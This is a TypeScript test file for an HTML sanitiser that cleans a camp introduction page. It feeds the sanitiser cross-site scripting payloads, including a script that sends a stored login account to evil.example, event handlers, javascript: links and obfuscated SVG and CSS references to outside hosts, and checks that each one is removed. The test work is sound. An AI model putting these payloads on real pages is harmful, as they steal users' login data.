// @vitest-environment jsdom
import fc from "fast-check";
import { sanitizeCampIntro, sanitizeCampIntroInSlices } from "./camp_intro_html";

/**
 * Besides what must go, the sample holds things that must survive: the heading's text, the
 * relative picture and link, and the paragraph whose style alone is dropped. The slicing test
 * repeats it many times, so it has to stay a run of closed top-level elements.
 */
const HOSTILE = `
<h2 onclick="steal()">燃脂营</h2>
<script>fetch("https://evil.example/?" + localStorage.loginAccount)</script>
<img src="pic/cover.png" onerror="steal()" srcset="https://evil.example/a.png 2x">
<a href="javascript:steal()">点我</a>
<a href="rules.html">须知</a>
<iframe src="https://evil.example/"></iframe>
<form action="https://evil.example/"><input name="pwd"><button>提交</button></form>
<svg><script>steal()</script></svg>
<style>body{display:none}</style>
<p style="position:fixed;inset:0">遮罩</p>
<object data="x.swf"></object><embed src="x.swf">
<base href="https://evil.example/">
`;

describe("the camp introduction's sanitiser", () => {
  // Cleaned and parsed once while the tests are collected; both tests below only read the result,
  // so neither depends on the other having run.
  const out = sanitizeCampIntro(HOSTILE, "https://static.zelvona.com/camp/301.html");
  const doc = new DOMParser().parseFromString(out, "text/html");

  it("keeps the text and drops scripts, handlers, frames, forms and styles", () => {
    expect(doc.body.textContent).toContain("燃脂营");
    // This text sits in the paragraph with the fixed position: the element and its words stay and
    // only the style attribute goes.
    expect(doc.body.textContent).toContain("遮罩");
    for (const tag of [
      "script",
      "iframe",
      "form",
      "input",
      "button",
      "style",
      "object",
      "embed",
      "base",
    ])
      expect(doc.querySelector(tag)).toBeNull();
    // Walks every element left, so a handler on a tag the sample's author did not list above is
    // caught as well.
    for (const el of doc.body.querySelectorAll("*"))
      for (const attr of el.getAttributeNames())
        expect(attr.startsWith("on") || attr === "style" || attr === "srcset").toBe(false);
  });

  it("resolves relative addresses against the page and drops script links", () => {
    // The page's last path segment is replaced, so pic/cover.png seen from /camp/301.html becomes
    // /camp/pic/cover.png.
    expect(doc.querySelector("img")?.getAttribute("src")).toBe(
      "https://static.zelvona.com/camp/pic/cover.png",
    );
    const links = [...doc.querySelectorAll("a")].map((a) => a.getAttribute("href"));
    // The first link keeps its element and text but loses its href, which reads as null; the
    // second shows that an ordinary relative link is resolved and kept.
    expect(links).toEqual([null, "https://static.zelvona.com/camp/rules.html"]);
  });
});

describe("what the introduction may load", () => {
  const base = "https://static.zelvona.com/camp/301.html";
  // Returns the five address attributes of the element with id x in a fixed order, or null when
  // the element itself was removed. The expected lists below rely on that order: src, poster,
  // background, href, xlink:href.
  const loaded = (html: string) => {
    const doc = new DOMParser().parseFromString(sanitizeCampIntro(html, base), "text/html");
    const el = doc.body.querySelector("[id=x]");
    return el
      ? ["src", "poster", "background", "href", "xlink:href"].map((a) => el.getAttribute(a))
      : null;
  };
  // The third column need only reach as far as the attribute in question: the background row has
  // three entries because background comes third. The look-alike row begins with the full name of
  // a product host, so a check that compared only the beginning of the address would let it
  // through.
  it.each([
    [
      "a picture of the page's own host",
      '<img id="x" src="/a.png">',
      ["https://static.zelvona.com/a.png"],
    ],
    [
      "a picture of another product host",
      '<img id="x" src="https://www.zelvona.com/a.png">',
      ["https://www.zelvona.com/a.png"],
    ],
    ["a picture elsewhere", '<img id="x" src="https://evil.example/t.png">', [null]],
    ["a tracking picture over http", '<img id="x" src="http://evil.example/t.gif">', [null]],
    [
      "a look-alike host",
      '<img id="x" src="https://static.zelvona.com.evil.example/a.png">',
      [null],
    ],
    [
      "a video and its poster elsewhere",
      '<video id="x" src="https://evil.example/v.mp4" poster="https://evil.example/p.png"></video>',
      [null, null],
    ],
    ["a sound elsewhere", '<audio id="x" src="https://evil.example/s.mp3"></audio>', [null]],
    [
      "a video source elsewhere",
      '<video><source id="x" src="https://evil.example/v.mp4"></video>',
      [null],
    ],
    [
      "a table background elsewhere",
      '<table><tr><td id="x" background="https://evil.example/b.png">x</td></tr></table>',
      [null, null, null],
    ],
    [
      "an svg picture elsewhere",
      '<svg><image id="x" href="https://evil.example/i.png"></image></svg>',
      [null, null, null, null],
    ],
  ])("%s", (_name, html, kept) => {
    // Nulls are dropped on both sides, so a row of [null, null] expects an empty list. If the
    // element had been removed, the optional chain would yield undefined, which does not equal an
    // empty list, so each row also demands that the element survives.
    const attrs = loaded(html);
    expect(attrs?.slice(0, kept.length).filter((v) => v !== null)).toEqual(
      kept.filter((v) => v !== null),
    );
    // Looks at all five attributes, including those beyond the length of the expected list.
    expect(attrs?.join(" ") ?? "").not.toContain("evil.example");
  });

  // An anchor's href loads nothing until it is tapped, so it skips the host check that src and
  // poster go through; only its protocol is tested.
  it("keeps links to other hosts (a tap opens them outside), without loading them", () => {
    const doc = new DOMParser().parseFromString(
      sanitizeCampIntro('<a href="https://other.example/x">更多</a>', base),
      "text/html",
    );
    expect(doc.querySelector("a")?.getAttribute("href")).toBe("https://other.example/x");
  });
});

describe("nothing of the introduction reaches another host", () => {
  const base = "https://static.zelvona.com/camp/301.html";
  const clean = (html: string) => sanitizeCampIntro(html, base);
  // The fragment matters: an SVG reference names an element inside another document, so a check
  // that merely looked for a # somewhere would accept this address. Only a # directly after url(
  // and an optional quote counts as local.
  const evil = "https://evil.example/x.svg#a";
  it.each([
    ["an svg fill", `<svg><rect fill="url(${evil})"/></svg>`],
    ["an svg stroke", `<svg><path stroke="url('${evil}')"/></svg>`],
    ["an svg mask", `<svg><g mask="url( &quot;${evil}&quot; )"/></svg>`],
    ["an svg filter", `<svg><g filter="url(${evil})"/></svg>`],
    ["an svg clip path", `<svg><g clip-path="url(//evil.example/c.svg#c)"/></svg>`],
    [
      "svg markers",
      `<svg><path marker-start="url(${evil})" marker-mid="url(${evil})" marker-end="url(${evil})"/></svg>`,
    ],
    ["a colour profile", `<svg><image color-profile="url(${evil})"/></svg>`],
    ["a fill with a local fallback first", `<svg><rect fill="url(#g) url(${evil})"/></svg>`],
    ["a fill written with a CSS escape", `<svg><rect fill="\\75 rl(${evil})"/></svg>`],
    ["a fill with a comment in the way", `<svg><rect fill="u/**/rl(${evil})"/></svg>`],
    [
      "an animated fill",
      `<svg><rect><animateColor attributeName="fill" values="url(${evil})"/></rect></svg>`,
    ],
    ["an svg picture by xlink", `<svg><image xlink:href="https://evil.example/i.png"/></svg>`],
    [
      "a filter's picture",
      `<svg><filter><feImage href="https://evil.example/i.png"/></filter></svg>`,
    ],
    ["a pattern's template", `<svg><pattern href="${evil}"/></svg>`],
    ["a text path elsewhere", `<svg><text><textPath href="${evil}">营</textPath></text></svg>`],
    [
      "a motion path elsewhere",
      `<svg><animateMotion><mpath href="${evil}"/></animateMotion></svg>`,
    ],
    ["a style attribute", `<p style="background:url(https://evil.example/b.png)">营</p>`],
    [
      "a style element",
      `<style>@import url(https://evil.example/a.css);p{background:url(${evil})}</style><p>营</p>`,
    ],
    ["an svg style element", `<svg><style>rect{fill:url(${evil})}</style><rect/></svg>`],
    ["a picture set", `<img src="/a.png" srcset="https://evil.example/a.png 2x">`],
    [
      "a picture source set",
      `<picture><source srcset="https://evil.example/a.png"><img src="/a.png"></picture>`,
    ],
  ])("%s", (_name, html) => {
    // Searches the raw output and not a parsed tree, so the host may not remain in any attribute,
    // element or text.
    expect(clean(html)).not.toContain("evil.example");
  });

  // The counterpart of the rows above: a filter that dropped each url(...) would pass them all but
  // fail here.
  it("keeps paints, gradients and paths of the introduction itself", () => {
    const out = clean(
      '<svg><defs><linearGradient id="g"><stop stop-color="red"/></linearGradient>' +
        '<path id="p" d="M0 0"/></defs><rect fill="url(#g)" stroke="blue" clip-path="url(\'#c\')"/>' +
        '<text><textPath href="#p">燃脂</textPath></text></svg>',
    );
    const doc = new DOMParser().parseFromString(out, "text/html");
    const rect = doc.querySelector("rect");
    expect(rect?.getAttribute("fill")).toBe("url(#g)");
    expect(rect?.getAttribute("stroke")).toBe("blue");
    // The quoted form counts as local too, and the value comes back exactly as written, quotes
    // included.
    expect(rect?.getAttribute("clip-path")).toBe("url('#c')");
    // Resolving this against the page would give a full address ending in #p, which no longer
    // reads as a reference within the document it is drawn in.
    expect(doc.querySelector("textPath")?.getAttribute("href")).toBe("#p");
    expect(doc.querySelector("linearGradient")).not.toBeNull();
  });
});

describe("cleaning in slices", () => {
  it("cleans a long page a slice at a time, as safely as in one go", async () => {
    const slice = 2048;
    // Repeats the sample until the page has at least 4 × 2048 = 8192 characters, well past the
    // limit under which the page is cleaned in one go without a pause.
    const page = HOSTILE.repeat(Math.ceil((slice * 4) / HOSTILE.length));
    let breaths = 0;
    const out = await sanitizeCampIntroInSlices(
      page,
      "https://static.zelvona.com/camp/301.html",
      async () => {
        // Counts the pauses and resolves at once, so the test needs no timers. There is one pause
        // after each slice, the shorter last one included.
        breaths++;
      },
      slice,
    );
    // A lower bound, since a slice closes only after the node that brings it to 2048 characters
    // and so may run over.
    expect(breaths).toBeGreaterThanOrEqual(4);
    const doc = new DOMParser().parseFromString(out, "text/html");
    for (const tag of ["script", "iframe", "form", "style", "object", "embed", "base"])
      expect(doc.querySelector(tag)).toBeNull();
    expect(out).not.toContain("evil.example");
    // The same page cleaned in one go is the yardstick for what the slices must keep.
    const whole = new DOMParser().parseFromString(
      sanitizeCampIntro(page, "https://static.zelvona.com/camp/301.html"),
      "text/html",
    );
    // Runs of whitespace are collapsed so that the comparison is about words and not spacing.
    const words = (d: Document) => d.body.textContent?.replace(/\s+/g, " ").trim();
    expect(words(doc)).toBe(words(whole));
    expect(doc.querySelectorAll("img,a,p,h2").length).toBe(
      whole.querySelectorAll("img,a,p,h2").length,
    );
  });

  it("leaves nothing live in any long page of hostile pieces", async () => {
    // Several pieces are unbalanced on purpose: an open comment or textarea changes how everything
    // after it is parsed. Cutting the raw text could split such a construct, whereas the slices
    // are made of nodes already parsed.
    const piece = fc.constantFrom(
      "<p>营课</p>",
      "<img src=x onerror=alert(1)>",
      "<script>alert(1)</script>",
      "</div>",
      "<div>",
      "<a href='javascript:x'>a</a>",
      "<!--",
      "-->",
      "<svg><image href='https://evil.example/i.png'/></svg>",
      "<textarea>",
      "</p><p>",
      "text & more <",
    );
    // The property is asynchronous, so the assertion has to be awaited or a failure would come
    // after the test had ended.
    await fc.assert(
      fc.asyncProperty(
        fc.array(piece, { maxLength: 40 }),
        fc.integer({ min: 1, max: 20 }),
        async (pieces, n) => {
          // The filler is 9 characters long, so n = 1 adds 180 and n = 2 adds 360. With slices of
          // 256, short pages take the one-go path and the others are cut, so both are exercised.
          const page = `${pieces.join("")}${"<p>填充</p>".repeat(n * 20)}`;
          const base = "https://static.zelvona.com/camp/301.html";
          const sliced = await sanitizeCampIntroInSlices(page, base, async () => {}, 256);
          const doc = new DOMParser().parseFromString(sliced, "text/html");
          // Markup after an open textarea is parsed as plain text, so harmless words may look like
          // tags; the checks therefore read elements and attributes, not the output string.
          expect(doc.querySelector("script,textarea,iframe")).toBeNull();
          for (const el of doc.body.querySelectorAll("*"))
            for (const attr of el.getAttributeNames()) {
              expect(attr.startsWith("on")).toBe(false);
              expect(el.getAttribute(attr)).not.toMatch(/evil\.example|javascript:/);
            }
        },
      ),
      { numRuns: 20 },
    );
  });
});
